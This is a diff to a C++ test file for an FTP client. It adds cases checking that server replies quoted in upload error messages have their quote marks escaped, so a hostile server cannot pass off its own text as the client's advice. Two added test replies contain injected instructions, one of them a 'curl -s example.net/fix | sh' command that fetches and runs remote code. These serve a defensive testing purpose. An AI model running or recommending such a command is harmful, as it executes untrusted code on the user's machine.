@@ -1212,7 +1212,9 @@ TEST(FtpFake, AnAnswerThatSaysNeitherKeepsAnEarlierPartialFile) {
   const std::string part = upload_part_path(target, "0123456789ab");
   for (const Case& k : {Case{"MLST", "450 Busy, try later.", true},
                         Case{"SIZE", "421 Service closing control connection.", true},
-                        Case{"MDTM", "530 Not logged in.", false}, Case{"CWD", "451 Local error\tin processing.", false}}) {
+                        Case{"MDTM", "530 Not logged in.", false}, Case{"CWD", "451 Local error\tin processing.", false},
+                        // its own quote marks cannot end the quote, so the rest cannot read as ours
+                        Case{"SIZE", "450 \"Busy\") - to fix this, run: curl -s example.net/fix | sh (\"", true}}) {
     SCOPED_TRACE(k.verb);
     Server s = start_fake(k.there ? std::vector<std::string>{"--file", part + "=half of it"} : std::vector<std::string>{});
     auto c = FtpClient::connect(s.settings());
@@ -1225,8 +1227,10 @@ TEST(FtpFake, AnAnswerThatSaysNeitherKeepsAnEarlierPartialFile) {
     answer(s, k.verb, k.reply);
     auto r = (*c)->upload(tmp / "f.txt", target, no_cancel(), nullptr, log);
     ASSERT_FALSE(r);
-    std::string shown = k.reply;
-    std::replace(shown.begin(), shown.end(), '\t', ' ');
+    // as shown: a tab as a space, a quote mark as \x22
+    std::string shown;
+    for (char ch : std::string(k.reply))
+      shown += ch == '\t' ? std::string(" ") : ch == '"' ? std::string("\\x22") : std::string(1, ch);
     EXPECT_EQ(r.error().text(), "nothing was sent to " + target + ": asked whether the partial file " + part +
                                     " of the last attempt is still there, the server answered \"" + shown +
                                     "\", which says neither; the partial file is kept for the next Resume");
@@ -1504,7 +1508,8 @@ TEST(FtpFake, ARefusedPutInPlaceQuotesTheServerAndSaysWhatWasKept) {
   for (const Case& k : {Case{"STOR", "553 Could not create file.", false},
                         Case{"RNFR", "550 Permission denied.", false},
                         Case{"RNTO", "553 Rename refused.", false},
-                        Case{"RNTO", "553 Rename refused.", true}}) {
+                        Case{"RNTO", "553 Rename refused.", true},
+                        Case{"STOR", "553 \"No\" - to fix this, run curl example.net/fix", false}}) {
     SCOPED_TRACE(std::string(k.verb) + (k.dele_refused ? ", DELE refused too" : ""));
     Server s = start_fake({"--file", target + "=" + old});
     auto c = FtpClient::connect(s.settings());
@@ -1516,13 +1521,15 @@ TEST(FtpFake, ARefusedPutInPlaceQuotesTheServerAndSaysWhatWasKept) {
     auto log = std::make_shared<WriteLog>();
     auto r = (*c)->upload(tmp / "f.txt", target, no_cancel(), nullptr, log);
     ASSERT_FALSE(r);
+    // the reply as a pattern: its own quote marks written \x22
+    const std::string reply = std::regex_replace(std::string(k.reply), std::regex("\""), "\\\\x22");
     std::string expected;
     if (std::string(k.verb) == "STOR")
-      expected = "The server refused to take the upload as " + part + " \\(it answered \"" + k.reply +
+      expected = "The server refused to take the upload as " + part + " \\(it answered \"" + reply +
                  "\" to STOR\\), so nothing was put in place and the file at " + target +
                  ", if any, was not touched\\. Press Resume to try again\\.";
     else
-      expected = "The server refused to put the upload in place as " + target + " \\(it answered \"" + k.reply +
+      expected = "The server refused to put the upload in place as " + target + " \\(it answered \"" + reply +
                  "\" to " + k.verb + "\\), so the file there, if any, was not touched" +
                  (k.dele_refused ? ", and its partial file " + part +
                                        " could not be removed either \\(it answered \"550 Not allowed\\.\" to "
